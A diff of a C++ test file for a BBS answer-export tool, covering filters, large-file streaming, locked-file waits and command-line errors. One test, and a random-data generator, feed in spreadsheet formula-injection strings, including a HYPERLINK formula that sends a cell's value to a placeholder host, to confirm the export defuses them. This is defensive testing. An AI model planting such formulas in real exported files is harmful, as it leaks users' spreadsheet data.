@@ -4,7 +4,11 @@
 #include "platform/dosfile.h"
 #include "tests/support/harness.h"
 
+#include <algorithm>
+#include <cstdint>
+#include <cstring>
 #include <gtest/gtest.h>
+#include <memory>
 #include <nlohmann/json.hpp>
 
 namespace {
@@ -14,7 +18,7 @@ struct result {
     std::string out, err;
 };
 
-result run_export(const std::string& cwd, std::vector<std::string> args, bool terminal = false,
+launch export_run(const std::string& cwd, std::vector<std::string> args, bool terminal = false,
                   std::vector<std::pair<std::string, std::string>> env = {},
                   unsigned short columns = 80) {
     launch s;
@@ -24,7 +28,13 @@ result run_export(const std::string& cwd, std::vector<std::string> args, bool te
     s.args = std::move(args);
     s.pipe = !terminal;
     s.env = std::move(env);
-    program p(s);
+    return s;
+}
+
+result run_export(const std::string& cwd, std::vector<std::string> args, bool terminal = false,
+                  std::vector<std::pair<std::string, std::string>> env = {},
+                  unsigned short columns = 80) {
+    program p(export_run(cwd, std::move(args), terminal, std::move(env), columns));
     int st = p.wait();
     return {st, p.out(), p.err()};
 }
@@ -281,20 +291,24 @@ TEST_F(export_test, Filters) {
     nuxarec law = bbs_answer(3, "MARY-JANE", "Mary Jane");
     law.law = 'Y';
     nuxarec again = bbs_answer(2, "JOHN SMITH", "John Smith");
-    answers({sysop, gone, law, again});
+    nuxarec high = bbs_answer(-3, "HIGH", "High Number"); // user 65533 in 16 bits
+    answers({sysop, gone, law, again, high});
     const std::vector<std::pair<std::vector<std::string>, std::vector<std::string>>> cases = {
-        {{}, {"0", "2", "3"}},
-        {{"--all"}, {"0", "1", "2", "3"}},
+        {{}, {"0", "2", "3", "4"}},
+        {{"--all"}, {"0", "1", "2", "3", "4"}},
         {{"--user", "2"}, {"0", "3"}},
-        {{"--user", "0", "--all"}, {"1"}},
+        {{"--user", "65533"}, {"4"}},
+        {{"--user=3"}, {"2"}},
         {{"--sysops"}, {"0"}},
         {{"--law"}, {"2"}},
-        {{"--since", "2"}, {"2", "3"}},
-        {{"--since", "3"}, {"2", "3"}},
-        {{"--since", "3", "--all"}, {"1", "2", "3"}},
-        {{"--since", "0"}, {}},
-        {{"--since", "9"}, {"0", "2", "3"}},
-        {{"--user", "2", "--since", "1"}, {"3"}},
+        {{"--last", "2"}, {"3", "4"}},
+        {{"--last", "4"}, {"2", "3", "4"}},
+        {{"--last", "4", "--all"}, {"1", "2", "3", "4"}},
+        {{"--last", "0"}, {}},
+        {{"--last", "9"}, {"0", "2", "3", "4"}},
+        {{"--last", "99999999999999999999999"}, {"0", "2", "3", "4"}},
+        {{"--last=1"}, {"4"}},
+        {{"--user", "2", "--last", "2"}, {"3"}},
         {{"--sysops", "--law"}, {}},
     };
     for (const auto& [args, want] : cases) {
@@ -324,6 +338,96 @@ TEST_F(export_test, DeletedRecordsAreMarked) {
     EXPECT_EQ(got[0]["deleted"], false);
     EXPECT_EQ(got[1]["deleted"], true);
     EXPECT_EQ(got[1]["alias"], "GONE");
+}
+
+// For a spreadsheet, a text that the spreadsheet would take for a formula
+// gets a ' first, and the file starts with UTF-8's byte-order mark; --csv
+// keeps the texts as they are, for scripts.
+TEST_F(export_test, SpreadsheetDefusesFormulas) {
+    const std::vector<std::pair<std::string, std::string>> cases = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
+         "'=HYPERLINK(\"http://x.example/?\"&A1,\"click\")"},
+        {"@SUM(1+1)", "'@SUM(1+1)"},
+        {"+1 555 0100", "'+1 555 0100"},
+        {"-2+3", "'-2+3"},
+        {"\tcmd", "'\tcmd"},
+        {"\rcmd", "'\rcmd"},
+        {"a=b", "a=b"},
+        {" =1", " =1"},
+        {"\n=1", "\n=1"},
+        {"", ""},
+        {"caf\x82", "café"},
+    };
+    std::vector<nuxarec> recs;
+    for (const auto& c : cases) {
+        nuxarec r = bbs_answer(2, "JOHN SMITH", "John Smith");
+        settext(r.nuxa2, c.first);
+        recs.push_back(r);
+    }
+    // Every text a caller gave is treated alike; a number never is.
+    nuxarec odd = bbs_answer(-3, "=1+2", "-Minus");
+    odd.sysop = '=';
+    recs.push_back(odd);
+    answers(recs);
+
+    result sheet = run_export(b, {"--spreadsheet", "--all"});
+    result plain = run_export(b, {"--csv", "--all"});
+    ASSERT_EQ(sheet.status, 0) << sheet.err;
+    ASSERT_EQ(plain.status, 0) << plain.err;
+    const std::string bom = "\xEF\xBB\xBF";
+    ASSERT_TRUE(sheet.out.starts_with(bom));
+    EXPECT_FALSE(plain.out.starts_with(bom));
+    auto rows = parse_csv(sheet.out.substr(bom.size())), bytes = parse_csv(plain.out);
+    ASSERT_EQ(rows.size(), recs.size() + 1);
+    ASSERT_EQ(bytes.size(), recs.size() + 1);
+    EXPECT_EQ(rows[0], bytes[0]);
+    EXPECT_EQ(rows[0][10], "nuxa2");
+    for (size_t i = 0; i < cases.size(); ++i) {
+        EXPECT_EQ(rows[i + 1][10], cases[i].second) << "case " << i;
+        std::string as_typed = cases[i].second == "café" ? "café" : cases[i].first;
+        EXPECT_EQ(bytes[i + 1][10], as_typed) << "case " << i;
+    }
+    const std::vector<std::string>& r = rows.back();
+    EXPECT_EQ(r[1], "'=1+2");
+    EXPECT_EQ(r[2], "'-Minus");
+    EXPECT_EQ(r[3], "-3");
+    EXPECT_EQ(r[5], "'=");
+    EXPECT_EQ(r[14], "N");
+    EXPECT_EQ(bytes.back()[1], "=1+2");
+}
+
+// A text that fills its field without an end is the whole field and no
+// more: the bytes behind it (the levels, the next record, the end of what
+// was read) never join it, in any format.
+TEST_F(export_test, ATextWithoutItsEndIsItsWholeField) {
+    nuxarec full = bbs_answer(2, "JOHN SMITH", "John Smith");
+    std::memset(full.alias, 'A', sizeof full.alias);
+    std::memset(full.nuxa3, 'Z', sizeof full.nuxa3);
+    full.sl = 'Q'; // letters right behind the field
+    full.dsl = 'R';
+    answers({full, bbs_answer(3, "MARY-JANE", "Mary Jane"), full}); // the last record too
+    const std::string alias(31, 'A'), nuxa3(77, 'Z');
+
+    result csv = run_export(b, {"--csv"});
+    ASSERT_EQ(csv.status, 0) << csv.err;
+    auto rows = parse_csv(csv.out);
+    ASSERT_EQ(rows.size(), 4u);
+    for (size_t i : {1, 3}) {
+        EXPECT_EQ(rows[i][1], alias) << "row " << i;
+        EXPECT_EQ(rows[i][2], "John Smith") << "row " << i;
+        EXPECT_EQ(rows[i][11], nuxa3) << "row " << i;
+        EXPECT_EQ(rows[i][12], "81") << "row " << i;
+    }
+    result json = run_export(b, {"--json"});
+    ASSERT_EQ(json.status, 0) << json.err;
+    nlohmann::json got = nlohmann::json::parse(json.out);
+    EXPECT_EQ(got[2]["nuxa3"], nuxa3);
+    EXPECT_EQ(got[2]["alias"], alias);
+    result table = run_export(b);
+    ASSERT_EQ(table.status, 0) << table.err;
+    auto cells = parse_table(table.out);
+    ASSERT_EQ(cells.size(), 4u);
+    EXPECT_EQ(cells[3][11], nuxa3);
 }
 
 TEST_F(export_test, AnswersOfARealInterview) {
@@ -478,6 +582,154 @@ TEST_F(export_test, CheckFindsEachKindOfProblem) {
     }
 }
 
+// ---- A large file --------------------------------------------------------
+
+// A fixed sequence (xorshift64*), the same on every machine and compiler.
+struct sequence {
+    std::uint64_t s = 0x9E3779B97F4A7C15ULL;
+    std::uint32_t below(std::uint32_t n) {
+        s ^= s >> 12;
+        s ^= s << 25;
+        s ^= s >> 27;
+        return static_cast<std::uint32_t>((s * 0x2545F4914F6CDD1DULL) >> 32) % n;
+    }
+};
+
+// n answers from the fixed sequence, for a list of `users` users: DOS
+// letters, quotes, commas, line breaks, control bytes and formulas in the
+// texts; deleted records, numbers beyond the list, negative numbers and
+// real names that differ, for the check. Every text ends inside its field.
+std::vector<nuxarec> seeded_answers(size_t n, int users) {
+    const std::vector<std::string> texts = {
+        "Engineer",
+        "M\x84"
+        "dchen f\x81r alles",
+        "say \"hi\"",
+        "a,b,c",
+        "two\r\nlines",
+        "=HYPERLINK(\"http://x.example/\",\"x\")",
+        "@SUM(1+1)",
+        "-minus",
+        "\tTAB",
+        "\x1b[2J\x07\x7f\x01\x1f",
+        "",
+        "back\\slash /slash",
+        "\xC4\xC4 \xB3 \xDB",
+        "plain words of a longer line that fills most of the field",
+    };
+    sequence q;
+    auto text = [&] { return texts[q.below(static_cast<std::uint32_t>(texts.size()))]; };
+    std::vector<nuxarec> recs;
+    for (size_t k = 0; k < n; ++k) {
+        int num = static_cast<int>(k % static_cast<size_t>(users + 3)) + 1;
+        nuxarec r = bbs_answer(num, "USER " + std::to_string(num),
+                               k % 7 == 6 ? "Someone Else" : "User " + std::to_string(num));
+        if (k % 10 == 9) r.number = 0;
+        if (k % 1013 == 5) r.number = static_cast<std::int16_t>(-1 - static_cast<int>(q.below(9)));
+        settext(r.occupation, text());
+        settext(r.nuxa1, text());
+        settext(r.nuxa2, text());
+        settext(r.nuxa3, text());
+        r.sysop = "YNNN"[q.below(4)];
+        if (r.sysop == 'Y') {
+            settext(r.bbsname, text());
+            settext(r.bbsphone, "555-010-" + std::to_string(1000 + q.below(9000)));
+        }
+        r.law = q.below(50) == 0 ? 'Y' : 'N';
+        r.sl = static_cast<u8>(q.below(256));
+        r.dsl = static_cast<u8>(q.below(256));
+        recs.push_back(r);
+    }
+    return recs;
+}
+
+std::uint64_t fnv1a(const std::string& bytes) {
+    std::uint64_t h = 0xcbf29ce484222325ULL;
+    for (char c : bytes) h = (h ^ static_cast<unsigned char>(c)) * 0x100000001b3ULL;
+    return h;
+}
+
+// What the tool wrote for this file before it read it a block at a time
+// (its length and hash, taken from that version, with --since for --last):
+// the same bytes now, in every format, with the filters and the check.
+TEST(ExportLarge, SameBytesAsBeforeStreaming) {
+    e2e_bbs b;
+    b.setup.users.clear();
+    for (int i = 1; i <= 300; ++i)
+        b.setup.users.push_back({"USER " + std::to_string(i), "User " + std::to_string(i),
+                                 "555-010-0002", 20, 20, i % 97 == 0});
+    b.write();
+    bbs_write_file(b.data("nuxadata.dat"), image(seeded_answers(20000, 300)) + "partial");
+    struct large_case {
+        std::vector<std::string> args;
+        int status;
+        size_t size;
+        std::uint64_t hash;
+    };
+    const std::vector<large_case> cases = {
+        {{}, 0, 5830936, 0x8a0bdb9d8a452135ULL},
+        {{"--all", "--raw"}, 0, 6380650, 0x239e2c1552181122ULL},
+        {{"--csv"}, 0, 1984427, 0x08c469e4b74c660bULL},
+        {{"--csv", "--all", "--raw"}, 0, 2180212, 0x5b0c01bbcd2a3d6cULL},
+        {{"--json"}, 0, 6156952, 0xd5678c3534e96f83ULL},
+        {{"--json", "--all"}, 0, 7275659, 0x774e7dde6332ba8fULL},
+        {{"--json", "--last", "3001", "--sysops"}, 0, 260084, 0xba29017008286605ULL},
+        {{"--csv", "--user", "7"}, 0, 6666, 0xedaec65c187327ccULL},
+        {{"--check"}, 1, 493311, 0x0fa20aec0c2b6378ULL},
+    };
+    for (const large_case& c : cases) {
+        result r = run_export(b, c.args);
+        EXPECT_EQ(r.status, c.status) << ::testing::PrintToString(c.args) << r.err;
+        EXPECT_EQ(r.out.size(), c.size) << ::testing::PrintToString(c.args);
+        EXPECT_EQ(fnv1a(r.out), c.hash)
+            << ::testing::PrintToString(c.args) << std::hex << " 0x" << fnv1a(r.out);
+    }
+}
+
+// Built with AddressSanitizer (GCC says so in one macro, clang in another).
+#if defined(__SANITIZE_ADDRESS__)
+constexpr bool address_sanitizer = true;
+#elif defined(__has_feature)
+#if __has_feature(address_sanitizer)
+constexpr bool address_sanitizer = true;
+#else
+constexpr bool address_sanitizer = false;
+#endif
+#else
+constexpr bool address_sanitizer = false;
+#endif
+
+// Memory does not grow with the file: under an address-space limit of
+// 16 MiB the tool lists a file of 24 MB in every format, and checks it.
+TEST_F(export_test, ALargeFileNeedsLittleMemory) {
+    if (address_sanitizer) GTEST_SKIP() << "AddressSanitizer reserves more address space than that";
+    const size_t n = 66000;
+    answers(johns(n));
+    const std::vector<std::pair<std::vector<std::string>, int>> cases = {
+        {{"--csv"}, 0}, {{"--spreadsheet"}, 0}, {{"--json"}, 0}, {{}, 0}, {{"--check"}, 1},
+    };
+    for (const auto& [args, status] : cases) {
+        launch s = export_run(b.dir.path(), {});
+        s.bin = "/bin/sh";
+        s.args = {"-c", "ulimit -v 16384 && exec \"$0\" \"$@\"", NUXAEXPORT_BIN};
+        s.args.insert(s.args.end(), args.begin(), args.end());
+        program p(s);
+        ASSERT_EQ(p.wait(60000), status) << ::testing::PrintToString(args) << p.err();
+        EXPECT_EQ(p.err(), "");
+        size_t lines = static_cast<size_t>(std::count(p.out().begin(), p.out().end(), '\n'));
+        if (args.empty()) {
+            EXPECT_EQ(lines, n + 2); // the head, its rule and the rows
+        } else if (args[0] == "--json") {
+            EXPECT_EQ(nlohmann::json::parse(p.out()).size(), n);
+        } else if (args[0] == "--check") {
+            EXPECT_EQ(p.out(), "records 1000 to 65998: the reader's Retrieve takes at most 3 "
+                               "digits and cannot reach them; page with N and P\n");
+        } else {
+            EXPECT_EQ(lines, n + 1) << args[0];
+        }
+    }
+}
+
 TEST_F(export_test, CheckIsSilentOnACleanFile) {
     // Deleted records, a user the host marks deleted but whose name still
     // matches, the same user twice, and exactly the 1000 records that
@@ -563,22 +815,36 @@ TEST_F(export_test, FileErrorsAreReported) {
     }
 }
 
-TEST_F(export_test, LockedAnswerFileIsWaitedForThenReported) {
+// Every file the tool opens is waited for as long as the reader waits, so a
+// node that holds one for a second or two (a save, the host writing
+// CONFIG.DAT, a raise) delays the export instead of failing it.
+TEST_F(export_test, FilesHeldAWhileAreWaitedFor) {
     answers({bbs_answer(3, "MARY-JANE", "Mary Jane")});
     std::string file = b.data("nuxadata.dat");
     std::string before = bbs_read_file(file);
-    {
-        holder writer(file, dos_denyall); // a node saving or maintaining
-        result r = run_export(b, {"--csv"});
-        EXPECT_EQ(r.status, 2);
-        EXPECT_EQ(r.out, "");
-        EXPECT_NE(r.err.find(file + ": locked by another process"), std::string::npos) << r.err;
+    const std::vector<std::pair<std::string, std::vector<std::string>>> cases = {
+        {b.dir / "config.dat", {"--csv"}},
+        {file, {"--csv"}},
+        {file, {"--check"}},
+        {b.data("user.lst"), {"--check"}},
+    };
+    for (const auto& [held, args] : cases) {
+        holder writer(held, dos_denyall, 1500); // three times the usual half second
+        result r = run_export(b, args);
+        EXPECT_EQ(r.status, 0) << held << " " << args[0] << ": " << r.err;
+        EXPECT_EQ(r.err, "") << held;
+        if (args[0] == "--csv") {
+            EXPECT_EQ(parse_csv(r.out).size(), 2u) << held;
+        }
     }
     {
-        holder writer(file, dos_denyall, 100); // a fifth of what one open waits
-        result r = run_export(b, {"--csv"});
-        EXPECT_EQ(r.status, 0) << r.err;
-        EXPECT_EQ(parse_csv(r.out).size(), 2u);
+        // At a terminal the sysop is told why nothing comes yet.
+        holder writer(file, dos_denyall, 1500);
+        launch s = export_run(b.dir.path(), {"--csv"}, true);
+        s.err_on_terminal = true;
+        program p(s);
+        EXPECT_TRUE(p.expect(file + ": another process holds it; waiting up to 30 s"));
+        EXPECT_EQ(p.wait(), 0);
     }
     {
         holder reader(file, dos_denywrite); // another reader does not keep it out
@@ -588,13 +854,80 @@ TEST_F(export_test, LockedAnswerFileIsWaitedForThenReported) {
     EXPECT_EQ(bbs_read_file(file), before);
 }
 
-TEST_F(export_test, LockedUserListStopsTheCheck) {
-    answers({bbs_answer(3, "MARY-JANE", "Mary Jane")});
-    holder writer(b.data("user.lst"), dos_denyall);
-    result r = run_export(b, {"--check"});
-    EXPECT_EQ(r.status, 2);
-    EXPECT_NE(r.err.find("locked by another process"), std::string::npos) << r.err;
-    EXPECT_NE(r.err.find("not checked"), std::string::npos) << r.err;
+// A file still held when the wait is over is told as locked, and nothing is
+// listed. The cases wait out their 30 s at the same time.
+TEST(ExportHeld, FileStillHeldAfterTheWaitIsReported) {
+    struct held_case {
+        std::string file; // in the BBS directory
+        std::vector<std::string> args;
+        std::vector<std::string> says;
+    };
+    const std::vector<held_case> cases = {
+        {"config.dat", {"--csv"}, {"config.dat: locked by another process"}},
+        {"data/nuxadata.dat", {"--json"}, {"nuxadata.dat: locked by another process"}},
+        {"data/user.lst",
+         {"--check"},
+         {"user.lst: locked by another process", "; user numbers and names not checked"}},
+    };
+    std::vector<std::unique_ptr<e2e_bbs>> bbs;
+    std::vector<std::unique_ptr<holder>> held;
+    std::vector<std::unique_ptr<program>> runs;
+    for (const held_case& c : cases) {
+        bbs.push_back(std::make_unique<e2e_bbs>());
+        bbs.back()->write();
+        bbs_write_answers(bbs.back()->data("nuxadata.dat"),
+                          {bbs_answer(3, "MARY-JANE", "Mary Jane")});
+        held.push_back(std::make_unique<holder>(bbs.back()->dir / c.file, dos_denyall));
+        runs.push_back(std::make_unique<program>(export_run(bbs.back()->dir.path(), c.args)));
+    }
+    for (size_t i = 0; i < cases.size(); ++i) {
+        program& p = *runs[i];
+        EXPECT_EQ(p.wait(45000), 2) << cases[i].file;
+        EXPECT_EQ(p.out(), "") << cases[i].file;
+        for (const std::string& says : cases[i].says)
+            EXPECT_NE(p.err().find(says), std::string::npos) << p.err();
+    }
+    // Newest first: a holder started later keeps the earlier ones' pipes.
+    while (!held.empty()) held.pop_back();
+}
+
+// The rows are written after each block's lock is gone: an export that
+// waits on a full pipe (a pager, a slow reader) never keeps a node from
+// saving, and the listing holds the records the file had when it began.
+TEST_F(export_test, ASaveGoesInWhileTheOutputWaits) {
+    answers(johns(20000));
+    program exp(export_run(b.dir.path(), {"--csv"}));
+    ASSERT_TRUE(exp.expect("record,alias,")); // begun; nothing more is read meanwhile
+    {
+        program p(b.run());
+        ASSERT_EQ(p.dialogue({{"Your Occupation\r\n:", "acme\r"},
+                              {"this BBS? ", "\r"},
+                              {"(3 lines)\r\n:", "\r"}}),
+                  "");
+        EXPECT_EQ(p.wait(), 0);
+    }
+    EXPECT_EQ(bbs_read_answers(b.data("nuxadata.dat")).size(), 20001u);
+    EXPECT_EQ(exp.wait(), 0) << exp.err();
+    EXPECT_EQ(parse_csv(exp.out()).size(), 20001u); // the head and the 20000 it counted
+}
+
+// Maintenance that puts a new file in place while the export waits on its
+// output stops the export, told, rather than mixing two files.
+TEST_F(export_test, AFileReplacedMeanwhileStopsTheListing) {
+    std::vector<nuxarec> recs = johns(20000);
+    recs[5].number = 0; // maintenance leaves it out: the records move
+    answers(recs);
+    program exp(export_run(b.dir.path(), {"--csv"}));
+    ASSERT_TRUE(exp.expect("record,alias,"));
+    {
+        program m(b.run({"/M"}));
+        EXPECT_EQ(m.wait(), 0);
+    }
+    EXPECT_EQ(bbs_read_answers(b.data("nuxadata.dat")).size(), 19999u);
+    EXPECT_EQ(exp.wait(), 2);
+    EXPECT_EQ(exp.err(), "nuxaexport: " + b.data("nuxadata.dat") +
+                             ": replaced (by maintenance) while it was being read; what was "
+                             "written is incomplete: run nuxaexport again\n");
 }
 
 // ---- The terminal and the command line ------------------------------------
@@ -647,27 +980,62 @@ TEST_F(export_test, TableFitsTheTerminal) {
     }
 }
 
+// Each refused command line gets a sentence of the tool's own on standard
+// error, nothing on standard output, and exit status 2.
 TEST_F(export_test, CommandLine) {
     answers({bbs_answer(3, "MARY-JANE", "Mary Jane")});
-    const std::vector<std::vector<std::string>> refused = {
-        {"--csv", "--json"}, {"--json", "--raw"}, {"--check", "--csv"}, {"--check", "--all"},
-        {"--user", "x"},     {"--user", "40000"}, {"--since", "-1"},    {"--bogus"},
-        {"extra"},           {"--file"},
+    const std::vector<std::pair<std::vector<std::string>, std::string>> refused = {
+        {{"--csv", "--json"}, "--csv and --json cannot be used together"},
+        {{"--json", "--spreadsheet"}, "--json and --spreadsheet cannot be used together"},
+        {{"--json", "--raw"}, "--raw cannot be used with --json (its text is UTF-8)"},
+        {{"--spreadsheet", "--raw"}, "--raw cannot be used with --spreadsheet (its text is UTF-8)"},
+        {{"--check", "--csv"}, "--check cannot be used with --csv"},
+        {{"--all", "--check"}, "--check cannot be used with --all"},
+        {{"--check", "--last", "3"}, "--check cannot be used with --last"},
+        {{"--user", "x"}, "--user takes a user number from 1 to 65535, not 'x'"},
+        {{"--user", "-5"}, "--user takes a user number from 1 to 65535, not '-5'"},
+        {{"--user", "0", "--all"}, "--user takes a user number from 1 to 65535, not '0'"},
+        {{"--user", "65536"}, "--user takes a user number from 1 to 65535, not '65536'"},
+        {{"--user", "2", "--user", "3"}, "--user is given twice"},
+        {{"--last", "-1"}, "--last takes a number of records (0 or more), not '-1'"},
+        {{"--last", "1e3"}, "--last takes a number of records (0 or more), not '1e3'"},
+        {{"--since", "10"},
+         "there is no --since (an answer has no date); --last N lists the last N records"},
+        {{"--since=10"},
+         "there is no --since (an answer has no date); --last N lists the last N records"},
+        {{"--bogus"}, "unknown option '--bogus'; see nuxaexport --help"},
+        {{"-x"}, "unknown option '-x'; see nuxaexport --help"},
+        {{"extra"}, "unexpected argument 'extra'; every option starts with --"},
+        {{"--file"}, "--file needs a value: --file PATH"},
+        {{"--file", "--csv"}, "--file needs a value: --file PATH"},
+        {{"--bbs="}, "--bbs needs a directory"},
+        {{"--csv=yes"}, "--csv takes no value"},
     };
-    for (const auto& args : refused) {
+    for (const auto& [args, says] : refused) {
         result r = run_export(b, args);
         EXPECT_EQ(r.status, 2) << ::testing::PrintToString(args);
         EXPECT_EQ(r.out, "") << ::testing::PrintToString(args);
-        EXPECT_NE(r.err, "") << ::testing::PrintToString(args);
+        EXPECT_EQ(r.err, "nuxaexport: " + says + "\n") << ::testing::PrintToString(args);
     }
-    result help = run_export(b, {"--help"});
-    EXPECT_EQ(help.status, 0);
-    for (const char* opt : {"--bbs", "--file", "--csv", "--json", "--raw", "--all", "--user",
-                            "--sysops", "--law", "--since", "--check", "--version"})
-        EXPECT_NE(help.out.find(opt), std::string::npos) << opt;
+    // The largest user number, and a value that starts with -- given with =.
+    EXPECT_EQ(run_export(b, {"--user", "65535"}).status, 0);
+    scratch odd;
+    bbs_write_answers(odd / "--answers", {bbs_answer(3, "MARY-JANE", "Mary Jane")});
+    result named = run_export(odd.path(), {"--csv", "--file=--answers"});
+    EXPECT_EQ(named.status, 0) << named.err;
+    EXPECT_EQ(parse_csv(named.out).size(), 2u);
+
+    for (const char* h : {"--help", "-h"}) {
+        result help = run_export(b, {h, "--bogus"});
+        EXPECT_EQ(help.status, 0);
+        for (const char* opt :
+             {"--bbs", "--file", "--csv", "--spreadsheet", "--json", "--raw", "--all", "--user",
+              "--sysops", "--law", "--last", "--check", "--help", "--version"})
+            EXPECT_NE(help.out.find(opt), std::string::npos) << opt;
+    }
     result version = run_export(b, {"--version"});
     EXPECT_EQ(version.status, 0);
-    EXPECT_TRUE(version.out.starts_with("nuxaexport ")) << version.out;
+    EXPECT_EQ(version.out, std::string("nuxaexport ") + NUXA_VERSION + "\n");
 }
 
 } // namespace
